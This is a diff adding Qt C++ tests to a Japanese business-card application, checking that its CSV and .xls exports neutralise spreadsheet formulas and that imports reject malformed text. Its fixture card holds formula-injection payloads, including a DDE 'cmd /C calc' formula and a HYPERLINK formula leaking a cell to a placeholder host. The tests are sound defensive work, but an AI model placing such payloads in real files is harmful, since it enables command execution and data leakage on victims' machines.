@@ -16,7 +16,10 @@
 #include <QJsonDocument>
 #include <QJsonObject>
 #include <QProcess>
+#include <QStandardPaths>
+#include <QStringEncoder>
 #include <QTemporaryDir>
+#include <QXmlStreamReader>
 #include <QtTest>
 
 namespace {
@@ -124,6 +127,104 @@ transfer::ImportPlan importBytes(TempRoster &r, const QByteArray &bytes, const Q
 
 QByteArray sjis(const QString &s) { return cp932::encode(s); }
 
+QByteArray encoded(const QString &s, QStringConverter::Encoding e)
+{
+    QStringEncoder enc(e, QStringConverter::Flag::WriteBom);
+    return enc.encode(s);
+}
+
+// A card with the values a spreadsheet would take for formulas, and
+// apostrophes of its own.
+card::Record formulaCard()
+{
+    return makeCard({{"SIMEI_MAE", "=1+1"},
+                     {"SIMEI_ATO", "=HYPERLINK(\"http://example.invalid/?leak=\"&B3,\"クリック\")"},
+                     {"YOMI", "@SUM(1,2)"},
+                     {"SYOZOKU_BUSYO", "'本物のアポストロフィ"},
+                     {"YAKUSYOKU", "'=1+1"},
+                     {"KAISYA_NAME", "''"},
+                     {"GYOSYU_NAME", "''+1"},
+                     {"C_TEL", "+81-3-1234-5678"},
+                     {"C_FAX", "-5"},
+                     {"C_KEITAI", "+1+1"},
+                     {"C_E_MAIL", "=cmd|' /C calc'!A0"},
+                     {"BIKO", "\t=1+1"},
+                     {"C_BIKO", "\r\n=2+2"},
+                     {"P_BIKO", "@"}});
+}
+
+struct OfficeSheet {
+    int formulas = 0;
+    QList<QStringList> rows;  // the text each cell shows
+};
+
+// The first sheet of a file as LibreOffice opens it (filter: its import
+// options; empty for its own guess), through a flat OpenDocument file.
+OfficeSheet openInOffice(const QString &file, const QString &filter)
+{
+    OfficeSheet sheet;
+    const QString office = QStandardPaths::findExecutable(QStringLiteral("libreoffice"));
+    if (office.isEmpty())
+        return sheet;
+    QTemporaryDir dir;
+    QStringList args{QStringLiteral("--headless"), QStringLiteral("-env:UserInstallation=file://") + dir.filePath(QStringLiteral("profile"))};
+    if (!filter.isEmpty())
+        args << QStringLiteral("--infilter=") + filter;
+    args << QStringLiteral("--convert-to") << QStringLiteral("fods") << QStringLiteral("--outdir") << dir.path() << file;
+    QProcess lo;
+    lo.start(office, args);
+    lo.waitForFinished(300000);
+    QFile fods(dir.filePath(QFileInfo(file).completeBaseName() + QStringLiteral(".fods")));
+    if (!fods.open(QIODevice::ReadOnly))
+        return sheet;
+    QXmlStreamReader xml(&fods);
+    int tables = 0;
+    QString cell;
+    int repeat = 1;
+    bool inCell = false, inParagraph = false;
+    int paragraphs = 0;
+    while (!xml.atEnd()) {
+        xml.readNext();
+        const QStringView name = xml.name();
+        if (xml.isStartElement()) {
+            if (name == u"table")
+                ++tables;
+            if (tables != 1)
+                continue;
+            if (name == u"table-row") {
+                sheet.rows.append(QStringList());
+            } else if (name == u"table-cell") {
+                if (xml.attributes().hasAttribute(QStringLiteral("table:formula")))
+                    ++sheet.formulas;
+                repeat = std::min(xml.attributes().value(QStringLiteral("table:number-columns-repeated")).toInt(), 60);
+                repeat = std::max(repeat, 1);
+                cell.clear();
+                inCell = true;
+                paragraphs = 0;
+            } else if (inCell && name == u"p") {
+                if (paragraphs++ > 0)
+                    cell += QLatin1Char('\n');
+                inParagraph = true;
+            } else if (inCell && name == u"s") {
+                cell += QString(std::max(1, xml.attributes().value(QStringLiteral("text:c")).toInt()), QLatin1Char(' '));
+            } else if (inCell && name == u"tab") {
+                cell += QLatin1Char('\t');
+            } else if (inCell && name == u"line-break") {
+                cell += QLatin1Char('\n');
+            }
+        } else if (xml.isCharacters() && inParagraph) {
+            cell += xml.text();
+        } else if (xml.isEndElement() && name == u"p") {
+            inParagraph = false;
+        } else if (xml.isEndElement() && tables == 1 && name == u"table-cell") {
+            for (int i = 0; i < repeat; ++i)
+                sheet.rows.last() << cell;
+            inCell = false;
+        }
+    }
+    return sheet;
+}
+
 QByteArray qp(const QByteArray &bytes)
 {
     QByteArray out;
@@ -150,6 +251,14 @@ private slots:
     void badRecordSavesNothing_data();
     void badRecordSavesNothing();
     void freedNumbersFirstAndCategories();
+    void csvExportGuardsFormulas_data();
+    void csvExportGuardsFormulas();
+    void xlsExportWritesText();
+    void importRefusesBadText_data();
+    void importRefusesBadText();
+    void importReadsUnicodeAndTabs_data();
+    void importReadsUnicodeAndTabs();
+    void lineBreaksInOneLineFields();
 
     void vcardReadByVobject();
     void vcardFromPhonesAndMailPrograms_data();
@@ -328,6 +437,190 @@ void TestCardTransfer::freedNumbersFirstAndCategories()
     QCOMPARE(linksOf(r), QStringList{"2:取引先"});
     QCOMPARE(plan.notes.size(), 1);
     QVERIFY2(plan.notes[0].contains(QStringLiteral("分類「存在しない分類」は登録されていません")), qPrintable(plan.notes[0]));
+}
+
+// The CSV export keeps spreadsheets from running formulas: LibreOffice,
+// told to evaluate formulas, finds none; our own import takes the guard off
+// again, so that exporting the imported cards writes the same bytes.
+void TestCardTransfer::csvExportGuardsFormulas_data()
+{
+    QTest::addColumn<int>("encoding");
+    QTest::addColumn<QString>("filter");  // LibreOffice's CSV import: comma, quote, character set, first line, ..., evaluate formulas
+    QTest::newRow("UTF-8") << int(textfile::Encoding::Utf8) << "CSV:44,34,76,1,,0,false,true,false,false,false,0,true";
+    QTest::newRow("cp932") << int(textfile::Encoding::Cp932) << "CSV:44,34,60,1,,0,false,true,false,false,false,0,true";
+    QTest::newRow("LibreOffice's own guess") << int(textfile::Encoding::Utf8) << "";
+}
+
+void TestCardTransfer::csvExportGuardsFormulas()
+{
+    QFETCH(int, encoding);
+    QFETCH(QString, filter);
+    if (QStandardPaths::findExecutable(QStringLiteral("libreoffice")).isEmpty())
+        QSKIP("libreoffice is not installed (scripts/deps.sh installs it)");
+    TempRoster from;
+    addCategory(from, 1, QStringLiteral("=1+1"));
+    addCategory(from, 2, QStringLiteral("取引先"));
+    saveCards(from.db(), {formulaCard(), fullCard(1)}, {{1, 2}, {2}});
+    QTemporaryDir dir;
+    const QString first = dir.filePath(QStringLiteral("cards.csv"));
+    transfer::exportCards(from.db(), first, cardio::Format::Csv, textfile::Encoding(encoding));
+
+    const OfficeSheet sheet = openInOffice(first, filter);
+    QVERIFY2(sheet.rows.size() >= 3, "LibreOffice did not convert the file");
+    QCOMPARE(sheet.formulas, 0);
+    if (!filter.isEmpty()) {
+        // The guard shows in the spreadsheet; a value that does not begin
+        // like a formula stays as it is.
+        const QStringList &row = sheet.rows[1];
+        QCOMPARE(row.value(1), QStringLiteral("'=1+1"));
+        QCOMPARE(row.value(2), QStringLiteral("'=HYPERLINK(\"http://example.invalid/?leak=\"&B3,\"クリック\")"));
+        QCOMPARE(row.value(11), QStringLiteral("'本物のアポストロフィ"));
+        QCOMPARE(row.value(19), QStringLiteral("'+81-3-1234-5678"));
+        QCOMPARE(row.value(47), QStringLiteral("'=1+1;取引先"));
+    }
+
+    TempRoster to;
+    addCategory(to, 5, QStringLiteral("=1+1"));
+    addCategory(to, 6, QStringLiteral("取引先"));
+    int saved = 0;
+    importBytes(to, readFile(first), first, transfer::DuplicateMode::Add, &saved);
+    QCOMPARE(saved, 2);
+    const QList<card::Record> orig = allCards(from.db()), back = allCards(to.db());
+    for (int c = 0; c < card::kColumnCount; ++c)
+        QVERIFY2(back[0].values[c] == orig[0].values[c], card::columns()[c].name);
+    const QString second = dir.filePath(QStringLiteral("again.csv"));
+    transfer::exportCards(to.db(), second, cardio::Format::Csv, textfile::Encoding(encoding));
+    QCOMPARE(readFile(second), readFile(first));
+}
+
+// The .xls export writes every text as a text cell: no formula either.
+void TestCardTransfer::xlsExportWritesText()
+{
+    if (QStandardPaths::findExecutable(QStringLiteral("libreoffice")).isEmpty())
+        QSKIP("libreoffice is not installed (scripts/deps.sh installs it)");
+    TempRoster r;
+    const card::Record c = formulaCard();
+    saveCards(r.db(), {c});
+    QTemporaryDir dir;
+    const QString file = transfer::exportCards(r.db(), dir.filePath(QStringLiteral("list.xls")), cardio::Format::Xls);
+    const OfficeSheet sheet = openInOffice(file, QString());
+    QVERIFY2(sheet.rows.size() >= 3, "LibreOffice did not convert the workbook");
+    QCOMPARE(sheet.formulas, 0);
+    const QStringList &row = sheet.rows[2];  // below the bands and the captions
+    QCOMPARE(row.value(1), c.text("SIMEI_MAE"));
+    QCOMPARE(row.value(2), c.text("SIMEI_ATO"));
+    QCOMPARE(row.value(11), c.text("SYOZOKU_BUSYO"));
+    QCOMPARE(row.value(19), c.text("C_TEL"));
+    QCOMPARE(row.value(20), c.text("C_FAX"));
+    QCOMPARE(row.value(22), c.text("C_E_MAIL"));
+}
+
+// A file whose bytes are not all characters, or that holds control
+// characters, is refused naming the line and the field; nothing is saved.
+void TestCardTransfer::importRefusesBadText_data()
+{
+    QTest::addColumn<QByteArray>("file");
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<QStringList>("said");  // parts of the message
+
+    QTest::newRow("CSV, Shift-JIS with a byte that is no character")
+        << sjis(QStringLiteral("姓,名\r\n山田,太郎\r\n鈴木,")) + "\x82\xFF" + sjis(QStringLiteral("子\r\n")) << "a.csv"
+        << QStringList{"3行目の「名」", "Shift-JIS (cp932) として読めないバイト（0x82 0xFF）"};
+    QTest::newRow("CSV, NUL in a field") << QByteArray("\xEF\xBB\xBF") + QStringLiteral("姓,名\n山田,太").toUtf8() + QByteArray("\0", 1) +
+                                                 QStringLiteral("郎\n").toUtf8()
+                                          << "a.csv" << QStringList{"2行目の「名」", "制御文字（U+0000）"};
+    QTest::newRow("CSV, control character") << QStringLiteral("姓,名,会社名\n山田,太郎,山田\x1A商事\n").toUtf8() << "a.csv"
+                                            << QStringList{"2行目の「会社名」", "制御文字（U+001A）"};
+    QTest::newRow("CSV, UTF-8 with a character cut short")
+        << QStringLiteral("姓,名\n山田,太郎\n鈴木,花").toUtf8() + "\xE5\xAD\n" << "a.csv"
+        << QStringList{"3行目の「名」", "UTF-8 として読めないバイト", "壊れて"};
+    QTest::newRow("CSV, UTF-8 forced on Shift-JIS") << sjis(QStringLiteral("姓,名\n山田,太郎\n")) << "a.csv"
+                                                     << QStringList{"1行目", "UTF-8 として読めない"};
+
+    const QByteArray vcardHead = "BEGIN:VCARD\r\nVERSION:2.1\r\n";
+    QTest::newRow("vCard, Shift-JIS value that is no character")
+        << vcardHead + "N;CHARSET=SHIFT_JIS:" + sjis(QStringLiteral("山田;")) + "\x81\x7F" + ";;;\r\nEND:VCARD\r\n" << "p.vcf"
+        << QStringList{"3行目の N", "Shift-JIS (cp932) として読めないバイト（0x81 0x7F）"};
+    QTest::newRow("vCard, Shift-JIS file without charset")
+        << vcardHead + "N:" + sjis(QStringLiteral("山田;太郎;;;\r\nTITLE:課")) + "\xFD\r\nEND:VCARD\r\n" << "p.vcf"
+        << QStringList{"4行目の TITLE", "Shift-JIS (cp932) として読めないバイト（0xFD）"};
+    QTest::newRow("vCard, NUL") << QByteArray("BEGIN:VCARD\r\nVERSION:3.0\r\nN:Yamada;Taro;;;\r\nNOTE:a") + QByteArray("\0", 1) +
+                                       "b\r\nEND:VCARD\r\n"
+                                << "p.vcf" << QStringList{"4行目の NOTE", "制御文字（U+0000）"};
+    QTest::newRow("vCard, quoted-printable control character")
+        << vcardHead + "N;ENCODING=QUOTED-PRINTABLE:=1B;Taro;;;\r\nEND:VCARD\r\n" << "p.vcf" << QStringList{"3行目の N", "制御文字（U+001B）"};
+    QByteArray utf8;
+    for (int i = 1; i <= 3; ++i)
+        utf8 += QStringLiteral("BEGIN:VCARD\r\nVERSION:3.0\r\nN:山田;太郎%1;;;\r\nFN:山田 太郎%1\r\nEND:VCARD\r\n").arg(i).toUtf8();
+    utf8 += "BEGIN:VCARD\r\nVERSION:3.0\r\nN:" + QStringLiteral("山").toUtf8() + "\xE7\x94;;;;\r\nEND:VCARD\r\n";
+    QTest::newRow("vCard, UTF-8 with a character cut short") << utf8 << "p.vcf" << QStringList{"18行目の N", "壊れて"};
+}
+
+void TestCardTransfer::importRefusesBadText()
+{
+    QFETCH(QByteArray, file);
+    QFETCH(QString, name);
+    QFETCH(QStringList, said);
+    TempRoster r(TempRoster::FromTemplate);
+    const textfile::Encoding enc =
+        QString::fromLatin1(QTest::currentDataTag()).contains(QLatin1String("forced")) ? textfile::Encoding::Utf8 : textfile::Encoding::Auto;
+    try {
+        const transfer::ImportPlan plan =
+            transfer::planImport(r.db(), file, name, std::nullopt, enc, transfer::DuplicateMode::Add);
+        transfer::applyImport(r.db(), plan);
+        QFAIL("the file was accepted");
+    } catch (const AppError &e) {
+        for (const QString &part : said)
+            QVERIFY2(e.message().contains(part), qPrintable(e.message()));
+    }
+    QCOMPARE(cardCount(r), 0);
+}
+
+// UTF-16 and UTF-32 with a byte-order mark are read, and a file whose
+// header holds tabs and no commas is tab-separated (Excel's "Unicode テキスト").
+void TestCardTransfer::importReadsUnicodeAndTabs_data()
+{
+    QTest::addColumn<QByteArray>("file");
+    const QString csv = QStringLiteral("姓,名,備考\r\n髙橋,太郎,\"一行目\r\n「二行目」, \"\"引用\"\"\"\r\n");
+    const QString tsv = QStringLiteral("姓\t名\t備考\r\n髙橋\t太郎\t\"一行目\r\n「二行目」, \"\"引用\"\"\"\r\n");
+    QTest::newRow("UTF-16LE") << encoded(csv, QStringConverter::Utf16LE);
+    QTest::newRow("UTF-16BE") << encoded(csv, QStringConverter::Utf16BE);
+    QTest::newRow("UTF-32LE") << encoded(csv, QStringConverter::Utf32LE);
+    QTest::newRow("UTF-32BE") << encoded(csv, QStringConverter::Utf32BE);
+    QTest::newRow("Excel's Unicode text (UTF-16LE, tabs)") << encoded(tsv, QStringConverter::Utf16LE);
+    QTest::newRow("tabs in UTF-8") << tsv.toUtf8();
+    QTest::newRow("tabs in Shift-JIS") << sjis(tsv);
+}
+
+void TestCardTransfer::importReadsUnicodeAndTabs()
+{
+    QFETCH(QByteArray, file);
+    TempRoster r;
+    int saved = 0;
+    importBytes(r, file, QStringLiteral("cards.txt"), transfer::DuplicateMode::Skip, &saved);
+    QCOMPARE(saved, 1);
+    const card::Record c = allCards(r.db()).value(0);
+    QCOMPARE(c.text("SIMEI_MAE"), QStringLiteral("髙橋"));
+    QCOMPARE(c.text("SIMEI_ATO"), QStringLiteral("太郎"));
+    QCOMPARE(c.text("BIKO"), QStringLiteral("一行目\r\n「二行目」, \"引用\""));
+}
+
+// A line break inside a field of one line becomes one blank (the memo
+// fields keep theirs); the plan counts the fields.
+void TestCardTransfer::lineBreaksInOneLineFields()
+{
+    TempRoster r;
+    const QByteArray file = QStringLiteral("姓,会社名,ビル等,備考,自宅・備考\r\n"
+                                           "山田,\"丸の内\r\n商事\",\"A棟\n3階\rB\",\"一行目\r\n二行目\",\"x\ny\"\r\n")
+                                .toUtf8();
+    int saved = 0;
+    importBytes(r, file, QStringLiteral("a.csv"), transfer::DuplicateMode::Skip, &saved);
+    QCOMPARE(saved, 1);
+    const card::Record c = allCards(r.db()).value(0);
+    QCOMPARE(c.text("KAISYA_NAME"), QStringLiteral("丸の内 商事"));
+    QCOMPARE(c.text("C_BILU"), QStringLiteral("A棟 3階 B"));
+    QCOMPARE(c.text("BIKO"), QStringLiteral("一行目\r\n二行目"));
+    QCOMPARE(c.text("P_BIKO"), QStringLiteral("x\ny"));
 }
 
 // ---------------------------------------------------------------- vCard
